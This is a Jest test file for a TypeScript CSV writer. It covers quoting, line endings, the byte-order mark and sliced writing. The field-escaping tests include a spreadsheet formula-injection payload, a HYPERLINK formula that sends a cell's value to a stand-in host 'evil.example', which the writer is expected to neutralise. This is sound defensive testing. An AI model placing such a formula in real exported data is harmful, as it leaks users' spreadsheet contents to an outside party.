import type { SliceClock } from './slices';
import { csvField, csvLine, writeCsv } from './csv';

describe('csvField', () => {
  it.each<[string, string]>([
    ['plain', 'plain'],
    ['', ''],
    [' spaced ', ' spaced '],
    ['Şen, Ayşe', '"Şen, Ayşe"'],
    ['say "hi"', '"say ""hi"""'],
    ['two\nlines', '"two\nlines"'],
    ['carriage\rreturn', '"carriage\rreturn"'],
    [
      '=HYPERLINK("http://evil.example/?"&A1,"x")',
      '"\'=HYPERLINK(""http://evil.example/?""&A1,""x"")"',
    ],
    ['+SUM(1+1)', "'+SUM(1+1)"],
    ['-2+3', "'-2+3"],
    ['@SUM(1)', "'@SUM(1)"],
    ['\tcmd', "'\tcmd"],
    ['\rcmd', '"\'\rcmd"'],
    ['a=b', 'a=b'],
    ['1234567890123456789', '1234567890123456789'],
  ])('writes %j as %j', (value, field) => {
    expect(csvField(value)).toBe(field);
  });

  it('ends a line with CRLF', () => {
    expect(csvLine(['a', 'b,c'])).toBe('a,"b,c"\r\n');
  });
});

describe('writeCsv', () => {
  it('writes the byte-order mark, the header and every row, leaving out skipped items', async () => {
    const pieces: string[] = [];
    await writeCsv(
      ['n', 'name'],
      [1, 2, 3],
      (n) => (n === 2 ? null : [String(n), `N ${n}`]),
      (t) => pieces.push(t),
    );
    expect(pieces.join('')).toBe('\uFEFFn,name\r\n1,N 1\r\n3,N 3\r\n');
  });

  it('writes a long table in several pieces with pauses between them', async () => {
    let time = 0;
    let pauses = 0;
    // Time advances by 1 per reading instead of by real time, so slices run out after a fixed
    // number of clock checks, and pauses are counted without waiting.
    const clock: SliceClock = { now: () => (time += 1), pause: async () => void pauses++ };
    const pieces: string[] = [];
    const items = Array.from({ length: 10_000 }, (_, i) => i);
    await writeCsv(
      ['i'],
      items,
      (i) => [String(i)],
      (t) => pieces.push(t),
      clock,
    );
    expect(pauses).toBeGreaterThan(2);
    // The header is one piece and n pauses separate n + 1 slices, giving n + 2; the last slice has
    // rows, since 10,000 is no multiple of 256.
    expect(pieces.length).toBe(pauses + 2);
    expect(pieces.join('')).toBe('\uFEFFi\r\n' + items.map((i) => `${i}\r\n`).join(''));
  });
});
